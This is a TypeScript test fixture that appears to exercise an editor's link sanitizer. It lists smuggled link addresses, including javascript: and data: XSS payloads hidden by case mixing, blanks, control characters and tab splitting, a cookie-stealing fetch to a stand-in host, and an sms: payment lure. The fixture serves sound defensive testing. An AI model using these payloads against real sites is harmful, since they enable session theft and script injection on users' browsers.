// Link addresses whose dangerous scheme is followed by an allowed one inside the same address:
// only an address check anchored at the start refuses them. The browser skips blanks and control
// characters before a scheme and reads it in any case, so each of these would run, load or open
// another app.
export const smuggledLinks: readonly string[] = [
  "javascript:fetch('https://x.example/'+document.cookie)",
  'data:text/html,%3Cscript%3Ealert(1)%3C/script%3Emailto:a@b.at',
  'JaVaScRiPt:alert(1)//https://x.example/',
  '   javascript:alert(1)//tel:+431234',
  '\u0001\u0002javascript:alert(1)//https://x.example/',
  'java\tscript:alert(1)//mailto:a@b.at',
  // A scheme that opens another app; the editor's own link check would let it through.
  'sms:+4312345?body=Pay%20now//https://x.example/',
];

const escapeAttribute = (text: string) =>
  text.replaceAll('&', '&amp;').replaceAll('"', '&quot;').replaceAll('<', '&lt;');

/** An anchor of `address`, written into an attribute as a server would. */
export const smuggledAnchor = (address: string, text: string): string =>
  `<a href="${escapeAttribute(address)}">${text}</a>`;

/** One paragraph with an anchor of each smuggled address, named "link 1", "link 2", … */
export function smuggledLinksHtml(): string {
  const anchors = smuggledLinks.map((address, i) => smuggledAnchor(address, `link ${i + 1}`));
  return `<p>${anchors.join(' ')}</p>`;
}

/** The link texts of `smuggledLinksHtml`. */
export const smuggledLinkTexts: readonly string[] = smuggledLinks.map((_, i) => `link ${i + 1}`);
